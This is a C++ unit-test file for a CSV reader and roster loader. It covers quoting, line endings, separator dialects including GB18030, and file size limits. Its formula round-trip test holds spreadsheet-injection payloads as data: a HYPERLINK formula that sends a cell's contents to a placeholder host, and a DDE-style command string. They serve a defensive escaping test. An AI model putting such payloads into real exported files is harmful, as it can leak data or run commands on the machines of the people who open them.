// The CSV reader of logingate-db.

#include "csv.h"
#include "rosterfile.h"

#include <QFile>
#include <QStringEncoder>
#include <QTemporaryDir>
#include <gtest/gtest.h>

namespace {

struct Expected
{
    int line;
    std::vector<QByteArray> fields;
    QString error;
};

struct Case
{
    const char *label;
    QByteArray input;
    std::vector<Expected> records;
};

const std::vector<Case> cases = {
    {"plain", "a,b\nc,d\n", {{1, {"a", "b"}, {}}, {2, {"c", "d"}, {}}}},
    {"crlf and no final break", "a,b\r\nc,d", {{1, {"a", "b"}, {}}, {2, {"c", "d"}, {}}}},
    {"empty lines skipped", "\n\na\r\n\r\nb\n", {{3, {"a"}, {}}, {5, {"b"}, {}}}},
    {"empty fields", ",,\n", {{1, {"", "", ""}, {}}}},
    {"quoted comma, quote and line break", "\"a,b\",\"say \"\"hi\"\"\",\"x\ny\"\nnext\n",
     {{1, {"a,b", "say \"hi\"", "x\ny"}, {}}, {3, {"next"}, {}}}},
    {"a lone CR inside a field is data", "a\rb,c\n", {{1, {"a\rb", "c"}, {}}}},
    {"quote inside an unquoted field", "a\"b,c\n", {{1, {"a\"b", "c"}, QStringLiteral("a quote inside a field that is not quoted")}}},
    {"text after a closing quote", "\"a\"b,c\n", {{1, {"a", "c"}, QStringLiteral("text after a quoted field")}}},
    {"unclosed quote runs to the end", "\"a,b\nc\n", {{1, {"a,b\nc\n"}, QStringLiteral("a quoted field is not closed")}}},
    // Found by fuzzing: a CR after a closing quote ended the record without counting a line.
    {"lone CR after a closing quote", "\"A\"\rB,c\nd\n",
     {{1, {"A", "c"}, QStringLiteral("text after a quoted field")}, {2, {"d"}, {}}}},
    {"CR at the very end", "a\r", {{1, {"a"}, {}}}},
};

// Fields split on another separator; a multi-byte one in GB18030 only where a character starts.
TEST(Csv, Dialects)
{
    const QByteArray gbComma = "\xA3\xAC";   // the full-width comma in GB18030
    // 埃 (B0 A3) and the character AC 40: the comma's two bytes across the two characters.
    const QByteArray straddle = "\xB0\xA3\xAC\x40";
    struct DialectCase
    {
        const char *label;
        csv::Dialect dialect;
        QByteArray input;
        std::vector<std::vector<QByteArray>> records;
    };
    const std::vector<DialectCase> cases = {
        {"semicolon", {";", false}, "a;\"b;c\";d\n", {{"a", "b;c", "d"}}},
        {"tab", {"\t", false}, "a\tb,c\n\"x\"\t\n", {{"a", "b,c"}, {"x", ""}}},
        {"full-width comma, UTF-8", {"\xEF\xBC\x8C", false}, "a\xEF\xBC\x8C\xE5\x88\x98\xEF\xBC\x8C\n",
         {{"a", "\xE5\x88\x98", ""}}},
        {"full-width comma, GB18030", {gbComma, true}, straddle + gbComma + "x\n" + "\"q\"" + gbComma + "\x81\x30\x81\x30\n",
         {{straddle, "x"}, {"q", "\x81\x30\x81\x30"}}},
        {"a lead byte cut short before a break", {gbComma, true}, "a\xB0\nb\n", {{"a\xB0"}, {"b"}}},
    };
    for (const DialectCase &c : cases) {
        SCOPED_TRACE(c.label);
        const auto records = csv::parse(c.input, c.dialect);
        ASSERT_EQ(records.size(), c.records.size());
        for (size_t i = 0; i < records.size(); ++i) {
            EXPECT_EQ(records[i].fields, c.records[i]);
            EXPECT_TRUE(records[i].error.isEmpty()) << records[i].error.toStdString();
        }
    }
}

TEST(Csv, Records)
{
    for (const Case &c : cases) {
        SCOPED_TRACE(c.label);
        const auto records = csv::parse(c.input);
        ASSERT_EQ(records.size(), c.records.size());
        for (size_t i = 0; i < records.size(); ++i) {
            EXPECT_EQ(records[i].line, c.records[i].line);
            EXPECT_EQ(records[i].fields, c.records[i].fields);
            EXPECT_EQ(records[i].error, c.records[i].error);
        }
    }
}

// A cell export protects reads back exactly, and no protected cell starts as a formula; a cell
// that export did not protect is read as it is.
TEST(Csv, FormulaCellsRoundTrip)
{
    const std::vector<std::pair<QString, QString>> written = {
        {QStringLiteral("=HYPERLINK(\"http://example.invalid/?\"&B3,\"点我\")"),
         QStringLiteral("'=HYPERLINK(\"http://example.invalid/?\"&B3,\"点我\")")},
        {QStringLiteral("+x|' /C y'!A0"), QStringLiteral("'+x|' /C y'!A0")},
        {QStringLiteral("-1"), QStringLiteral("-1")},
        {QStringLiteral("-1+1"), QStringLiteral("'-1+1")},
        {QStringLiteral("-"), QStringLiteral("'-")},
        {QStringLiteral("@at"), QStringLiteral("'@at")},
        {QStringLiteral("\tab"), QStringLiteral("'\tab")},
        {QStringLiteral("\rcr"), QStringLiteral("'\rcr")},
        {QStringLiteral("'Ann"), QStringLiteral("''Ann")},
        {QStringLiteral("'=x"), QStringLiteral("''=x")},
        {QStringLiteral("''"), QStringLiteral("'''")},
        {QStringLiteral("'"), QStringLiteral("''")},
        {QStringLiteral("O'Brien"), QStringLiteral("O'Brien")},
        {QStringLiteral("a=b"), QStringLiteral("a=b")},
        {QStringLiteral("张三"), QStringLiteral("张三")},
        {QString(), QString()},
    };
    for (const auto &[text, cell] : written) {
        SCOPED_TRACE(text.toStdString());
        EXPECT_EQ(csv::protectedCell(text), cell);
        EXPECT_FALSE(csv::startsLikeFormula(cell));
        for (const char *codec : {"UTF-8", "GB18030"}) {
            QStringEncoder encode(codec);
            QByteArray field = encode.encode(cell);
            csv::unprotect(field);
            QStringEncoder again(codec);
            EXPECT_EQ(field, QByteArray(again.encode(text))) << codec;
        }
    }
    // Cells from elsewhere that export would not write: each is read as it is.
    for (const QByteArray &cell : {QByteArray("'Ann"), QByteArray("'"), QByteArray("'1"), QByteArray("O'Brien")}) {
        QByteArray field = cell;
        csv::unprotect(field);
        EXPECT_EQ(field, cell);
    }
}

// The read stops once it holds more than the limit, for a file whose size says less than it
// holds (a file of /proc says 0); up to the limit, the whole file is read.
TEST(RosterFile, ReadStopsPastTheLimit)
{
    const auto never = [] { return false; };
    const csv::FileRead over = csv::readRosterFile(QStringLiteral("/proc/self/maps"), never, 64);
    EXPECT_EQ(over.result, csv::FileRead::Result::Refused);
    EXPECT_EQ(over.refusal, QStringLiteral("/proc/self/maps is more than 64 bytes, over the 64 bytes a roster may be"));
    EXPECT_TRUE(over.bytes.isEmpty());

    QTemporaryDir dir;
    const QString path = dir.filePath(QStringLiteral("r.csv"));
    QFile f(path);
    ASSERT_TRUE(f.open(QIODevice::WriteOnly));
    f.write(QByteArray(100, 'x'));
    f.close();
    const csv::FileRead exact = csv::readRosterFile(path, never, 100);
    EXPECT_EQ(exact.result, csv::FileRead::Result::Read);
    EXPECT_EQ(exact.bytes, QByteArray(100, 'x'));
    const csv::FileRead bySize = csv::readRosterFile(path, never, 99);
    EXPECT_EQ(bySize.result, csv::FileRead::Result::Refused);
    EXPECT_EQ(bySize.refusal, path + QStringLiteral(" is 100 bytes, over the 99 bytes a roster may be"));
}

} // namespace
